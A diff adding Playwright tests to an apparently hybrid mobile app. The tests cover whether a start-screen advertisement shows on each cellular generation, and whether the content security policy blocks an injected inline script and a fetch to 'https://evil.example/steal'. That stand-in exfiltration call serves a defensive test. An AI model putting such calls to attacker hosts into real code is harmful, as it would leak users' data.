@@ -43,6 +43,34 @@ test.describe('first screen', () => {
     await expect(startAd(page)).toHaveCount(0);
   });
 
+  // The network plugin says only "cellular": the generation comes from the web view's measure.
+  for (const [what, effectiveType, showsAd] of [
+    ['2g', '2g', false],
+    ['slow-2g', 'slow-2g', false],
+    ['3g', '3g', true],
+    ['4g', '4g', true],
+    ['a generation the web view cannot tell', null, true],
+  ] as const) {
+    test(`a phone on a cellular network of ${what} ${showsAd ? 'shows' : 'skips'} the stored advertisement`, async ({
+      page,
+      phone,
+    }) => {
+      await phone.install({
+        answers: { Network: { getStatus: { connected: true, connectionType: 'cellular' } } },
+        networkInformation: effectiveType === null ? null : { effectiveType },
+      });
+      await seedStorage(page, { storage_start_ad: START_AD });
+      await page.goto('/');
+      if (showsAd) {
+        await expect(startAd(page).locator('.start-ad-skip')).toHaveText('跳转(5s)');
+      } else {
+        // at once: an advertisement shown would hold the tabs back for five seconds
+        await expect(tabBar(page)).toBeVisible({ timeout: 2_000 });
+        await expect(startAd(page)).toHaveCount(0);
+      }
+    });
+  }
+
   for (const [what, stored] of [
     ['nothing', undefined],
     ['"no_ad"', 'no_ad'],
@@ -313,5 +341,39 @@ test.describe('the share sheet', () => {
     await page.locator('page-question-detail .qd-share').click();
     await page.locator('ion-action-sheet button', { hasText: 'QQ' }).click();
     await expectToast(page, '未安装QQ');
+  });
+});
+
+test.describe('the content security policy', () => {
+  test('the app runs under it; an inline script or a foreign connection is refused and reported', async ({
+    page,
+    consoleGuard,
+  }) => {
+    await page.goto('/');
+    await expect(tabBar(page)).toBeVisible();
+    expect(await page.locator('meta[name="referrer"]').getAttribute('content')).toBe('no-referrer');
+    expect(consoleGuard.problems.filter((p) => p.kind === 'csp')).toEqual([]);
+
+    const outcome = await page.evaluate(async () => {
+      const script = document.createElement('script');
+      script.textContent = 'window.__kestovaInjected = 1';
+      document.head.append(script);
+      const fetched = await fetch('https://evil.example/steal').then(
+        () => 'sent',
+        () => 'refused',
+      );
+      return { fetched, ran: (window as { __kestovaInjected?: unknown }).__kestovaInjected };
+    });
+    expect(outcome).toEqual({ fetched: 'refused', ran: undefined });
+    await expect
+      .poll(() => consoleGuard.problems.filter((p) => p.kind === 'csp').map((p) => p.text))
+      .toEqual([
+        expect.stringMatching(/^script-src-elem refused inline/),
+        expect.stringMatching(/^connect-src refused https:\/\/evil\.example\/steal/),
+      ]);
+    // both fail the test unless it expects them, as this one does
+    expect(consoleGuard.unexpected().filter((p) => p.kind === 'csp')).toHaveLength(2);
+    consoleGuard.allow(/refused/, { kind: 'csp' });
+    consoleGuard.allow(/Content Security Policy/);
   });
 });
